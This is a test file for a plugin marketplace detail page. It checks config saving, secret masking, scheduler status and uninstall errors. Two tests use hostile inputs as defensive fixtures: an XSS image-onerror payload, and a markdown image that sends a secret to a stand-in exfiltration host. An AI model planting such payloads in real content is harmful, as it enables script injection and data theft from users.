import { cleanup, fireEvent, render, screen, waitFor } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { createFakeBridge, type FakeBridge } from '../../../../test/helpers/fakeBridge';
import { MARKETPLACE_CATALOG } from './catalog';
import { PluginDetailView, type PluginDetailViewProps } from './PluginDetailView';

const byId = (id: string) => MARKETPLACE_CATALOG.find((entry) => entry.id === id)!;
let fake: FakeBridge;
let uninstall: () => void;
let crumbs: unknown[][];

function show(props: Partial<PluginDetailViewProps> & Pick<PluginDetailViewProps, 'plugin'>) {
  render(
    <PluginDetailView
      isInstalled={false}
      onBack={vi.fn()}
      onInstall={vi.fn(async () => true)}
      onUninstall={vi.fn(async () => true)}
      addBreadcrumb={(...args) => { crumbs.push(args); }}
      {...props}
    />,
  );
}

function useBridge(options: Parameters<typeof createFakeBridge>[0] = {}) {
  fake = createFakeBridge(options);
  uninstall = fake.install();
}

beforeEach(() => { crumbs = []; });
afterEach(() => { cleanup(); uninstall(); });

describe('the plug-in detail page', () => {
  it('saves every configuration field and marks it saved; a refusal shows the failure', async () => {
    useBridge();
    fake.answer('marketplace.saveEnvVars', true);
    show({ plugin: byId('mcp_datadog'), isInstalled: true, mcpStatus: 'connected' });
    fireEvent.change(screen.getByPlaceholderText('Enter DD_API_KEY'), { target: { value: 'k1' } });
    fireEvent.click(screen.getByRole('button', { name: 'Save Configuration' }));
    expect(await screen.findByText('Saved')).toBeTruthy();
    expect(fake.callsTo('marketplace.saveEnvVars')).toEqual([['mcp_datadog', { DD_API_KEY: 'k1', DD_APP_KEY: '' }]]);
    expect(screen.getByText('Installed — enter your API key below to connect')).toBeTruthy();
    fake.answer('marketplace.saveEnvVars', false);
    fireEvent.click(screen.getByRole('button', { name: 'Save Configuration' }));
    expect((await screen.findByRole('alert')).textContent).toBe('Couldn\'t save configuration for "Datadog". Please try again.');
    expect(screen.queryByText('Saved')).toBeNull();
    expect(crumbs.at(-1)?.slice(0, 2)).toEqual(['Marketplace saveEnvVars failed', 'marketplace.saveEnvVars.failed']);
  });

  it('masks a value until Show, and links the key page in a new window without opener', () => {
    useBridge();
    const opened = vi.spyOn(window, 'open').mockReturnValue(null);
    show({ plugin: byId('mcp_stripe') });
    const input = screen.getByPlaceholderText<HTMLInputElement>('Enter STRIPE_SECRET_KEY');
    expect(input.type).toBe('password');
    fireEvent.click(screen.getByRole('button', { name: 'Show' }));
    expect(input.type).toBe('text');
    expect(screen.getByRole('button', { name: 'Hide' })).toBeTruthy();
    fireEvent.click(screen.getByText('Get API Key →'));
    expect(opened).toHaveBeenCalledWith(byId('mcp_stripe').mcp_config!.env_urls!.STRIPE_SECRET_KEY, '_blank', 'noopener,noreferrer');
    expect(screen.queryByRole('button', { name: 'Save Configuration' })).toBeNull();
    opened.mockRestore();
  });

  it('offers the download when sub-agents cannot run here, and the scheduler reads not running', async () => {
    useBridge({ without: ['agents'] });
    show({ plugin: byId('subagent_pr_babysitter'), isInstalled: true, workspacePath: '/w' });
    expect(await screen.findByText('Scheduler not running')).toBeTruthy();
    fireEvent.click(screen.getByRole('button', { name: 'Run Now' }));
    expect((await screen.findByRole('alert')).textContent).toContain('Subagents can only be run in the desktop app.');
    expect(screen.getByRole('button', { name: 'Download Tandrel' })).toBeTruthy();
  });

  it('shows a running scheduler and disables runs without a workspace', async () => {
    useBridge();
    fake.answer('agents.getScheduledStatus', [{ id: 'subagent_pr_babysitter', name: 'PR Babysitter', isRunning: true, intervalMs: 300000, lastRunAt: null, nextRunAt: Date.now() + 300000 }]);
    show({ plugin: byId('subagent_pr_babysitter'), isInstalled: true });
    await waitFor(() => expect(screen.getByText(/Scheduler active — runs every 5 min · next run /)).toBeTruthy());
    expect(screen.getByRole<HTMLButtonElement>('button', { name: 'Run Now' }).disabled).toBe(true);
    expect(screen.getByRole('button', { name: 'Run Now' }).title).toBe('Open a workspace first');
    expect(screen.getByRole<HTMLButtonElement>('button', { name: 'Stop Scheduler' }).disabled).toBe(false);
  });

  it('shows a rule with its status, preview and facts', () => {
    useBridge();
    show({ plugin: byId('rule_conventional_commits'), isInstalled: true });
    expect(screen.getByTestId('plugin-status').textContent).toContain("Active in your agent's system prompt");
    expect(screen.getByText('Rule Preview')).toBeTruthy();
    expect(screen.getByTestId('plugin-facts').textContent).toContain('- Adds a guideline the AI follows');
  });

  it('renders raw HTML of a long description as text', () => {
    useBridge();
    show({ plugin: { ...byId('rule_api_docstrings'), long_description: '**Bold** <img src=x onerror=alert(1)>' } });
    expect(document.querySelector('.tdl-plugin-detail img')).toBeNull();
    expect(document.querySelector('.tdl-plugin-detail strong')?.textContent).toBe('Bold');
  });

  it('holds back a remote image of a long description until "Load" is clicked', () => {
    useBridge();
    show({ plugin: { ...byId('rule_api_docstrings'), long_description: 'See ![chart](https://t3-exfil.example/pixel.png?secret=abc)' } });
    expect(document.querySelector('.tdl-plugin-detail img')).toBeNull();
    expect(document.querySelector('.tdl-md-image')?.textContent).toContain('https://t3-exfil.example/pixel.png?secret=abc');
    fireEvent.click(screen.getByRole('button', { name: 'Load' }));
    expect(document.querySelector('.tdl-plugin-detail img')?.getAttribute('src')).toBe('https://t3-exfil.example/pixel.png?secret=abc');
  });

  it('shows a failed uninstall with the shell reason', async () => {
    useBridge();
    show({ plugin: byId('rule_conventional_commits'), isInstalled: true, onUninstall: () => Promise.reject(new Error("Error invoking remote method 'marketplace:uninstall': Error: disk full")) });
    fireEvent.click(screen.getByRole('button', { name: 'Uninstall' }));
    expect((await screen.findByRole('alert')).textContent).toBe('Couldn\'t uninstall "Conventional Commits". disk full');
  });
});
